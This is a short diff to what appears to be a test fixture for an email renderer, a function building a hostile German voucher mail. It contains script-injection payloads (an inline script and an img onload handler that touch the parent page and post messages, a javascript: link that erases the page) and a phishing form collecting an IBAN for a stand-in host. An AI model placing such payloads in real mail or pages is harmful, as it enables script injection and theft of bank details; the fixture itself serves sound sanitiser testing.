@@ -228,8 +228,12 @@ export function hostileDocument(subject: string): string {
       heading: 'Dein Gutschein über 20 €',
       paragraphs: ['Löse deinen Gutschein bei deiner nächsten Buchung ein.'],
     },
-    `<script>parent.document.title = 'Mail-Skript lief'; parent.document.body.dataset.mailScript = 'ran';</script>
-    <img src="${LOGO_IMAGE}" alt="Gutschein" onload="parent.document.body.dataset.mailHandler = 'ran'">
+    `<script>
+      parent.postMessage('Mail-Skript lief', '*');
+      parent.document.title = 'Mail-Skript lief';
+      parent.document.body.dataset.mailScript = 'ran';
+    </script>
+    <img src="${LOGO_IMAGE}" alt="Gutschein" onload="parent.postMessage('Mail-Handler lief', '*'); parent.document.body.dataset.mailHandler = 'ran'">
     <p><a href="javascript:parent.document.body.innerHTML=''">Gutschein einlösen</a></p>
     <form action="https://gutschein.example/einloesen" method="post" target="_top">
       <input name="iban" placeholder="IBAN"><button type="submit">Bankdaten senden</button>
